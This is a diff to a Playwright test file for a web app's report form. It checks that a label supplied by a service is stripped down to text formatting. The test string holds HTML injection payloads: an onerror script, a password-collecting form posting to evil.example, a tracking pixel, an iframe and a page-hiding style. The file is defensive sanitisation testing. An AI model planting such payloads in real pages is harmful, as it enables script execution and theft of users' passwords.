@@ -308,15 +308,24 @@ describe("the report page", () => {
   });
 });
 
-const EVIL_LABEL = `Mark <b>late</b> trips<img src="x" onerror="window.__labelScriptRan = true">`;
+// A label from the service with markup, a script, and elements that collect, call out or leave.
+const EVIL_LABEL =
+  `Mark <b>late</b> trips<img src="x" onerror="window.__labelScriptRan = true">` +
+  `<form action="https://evil.example/steal"><input type="password" name="password"></form>` +
+  `<img src="https://evil.example/pixel.png"><iframe src="https://evil.example/"></iframe>` +
+  `<style>body{display:none}</style><a href="https://evil.example/">here</a>`;
 
 describe("the report form's option views and the result table's speed", () => {
   let app: AppSession;
   let page: Page;
   let bigPages = false;
+  const calledOut: string[] = [];
   beforeAll(async () => {
     app = await openApp();
     page = app.page;
+    page.on("request", (r) => {
+      if (r.url().includes("evil.example")) calledOut.push(r.url());
+    });
     await page.route("**/graphql**", async (route) => {
       const body = route.request().postData() ?? "";
       const modules = body.includes("api_reports/load_report_modules");
@@ -431,14 +440,17 @@ describe("the report form's option views and the result table's speed", () => {
     expect(await text.textContent()).toBe("2 selected");
   });
 
-  it("keeps the stored number for 12,5, renders a label's markup but not its script", async () => {
+  it("keeps the stored number for 12,5, renders a label's text formatting only", async () => {
     await byTestId(page, "report-current").click();
     await chooseReport(page, "trip", "Trip Summary");
     await byTestId(page, "report-advanced").getByText("Advance Options").click();
     const late = byTestId(page, "report-input-late");
     expect(await late.locator("b").textContent()).toBe("late");
-    expect(await late.locator("img").count()).toBe(1);
-    expect(await late.locator("img").getAttribute("onerror")).toBeNull();
+    expect(
+      await late.locator("img, form, input:not([type=checkbox]), iframe, style, a").count(),
+    ).toBe(0);
+    expect(await late.textContent()).toContain("Mark late trips");
+    expect(calledOut).toEqual([]);
     expect(
       await page.evaluate(() => (window as { __labelScriptRan?: boolean }).__labelScriptRan),
     ).toBe(undefined);
